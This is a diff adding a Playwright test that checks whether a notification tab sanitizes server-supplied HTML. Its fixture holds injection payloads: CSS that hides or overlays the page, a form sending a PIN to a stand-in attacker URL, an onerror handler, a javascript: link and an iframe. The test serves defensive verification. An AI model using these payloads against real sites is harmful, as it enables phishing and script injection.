@@ -101,3 +101,39 @@ test("the notification tab draws only the safe part of the server's HTML and mar
   expect(await row.getByTestId('unread-dot').count()).toBe(0);
   expect(appErrors(pageErrors)).toEqual([]);
 });
+
+test('a notification with a style block, a form and inline handlers shows its text and changes nothing else', async ({
+  page,
+  pageErrors,
+  appUrl,
+  devApi,
+}) => {
+  const content =
+    '<style>nav{display:none!important} body{background:red}</style>' +
+    '<p style="position:fixed;inset:0" class="x">Win <b>RM 5</b></p>' +
+    '<form action="https://evil.vornix.test/steal" target="_top"><input name="pin"><button>Send</button></form>' +
+    '<img src="https://cdn.vornix.test/a.png" alt="prize" onerror="window.__hacked = true">' +
+    '<img src="data:image/png;base64,AAAA"><iframe src="https://evil.vornix.test"></iframe>' +
+    '<a href="javascript:window.__hacked = true">one</a><a href="https://vornix.test/terms" target="_top">two</a>';
+  const list = [
+    { id: 42, title: 'Styled', content, param_data: {}, created_at: '2024-05-01 09:00:00', read: 0 },
+  ];
+  await devApi.script({ path: '/user/notification-list', body: { status: true, list } });
+  await logInToHome(page, appUrl, devApi);
+  const bar = visiblePage(page).locator('nav');
+  const barBefore = await bar.boundingBox();
+
+  await barItem(page, 'Notification').tap();
+  const row = shownTab(page).getByRole('button', { name: /Styled/ });
+  await row.getByText('Win').waitFor();
+  expect(await row.locator('p', { hasText: 'Win' }).locator('xpath=..').innerHTML()).toBe(
+    '<p>Win <b>RM 5</b></p>Send<img src="https://cdn.vornix.test/a.png" alt="prize"><img>' +
+      '<a>one</a><a href="https://vornix.test/terms">two</a>',
+  );
+  expect(await bar.boundingBox()).toEqual(barBefore);
+  expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe(
+    'rgb(255, 0, 0)',
+  );
+  expect(await page.evaluate(() => (window as { __hacked?: boolean }).__hacked)).toBeUndefined();
+  expect(appErrors(pageErrors)).toEqual([]);
+});
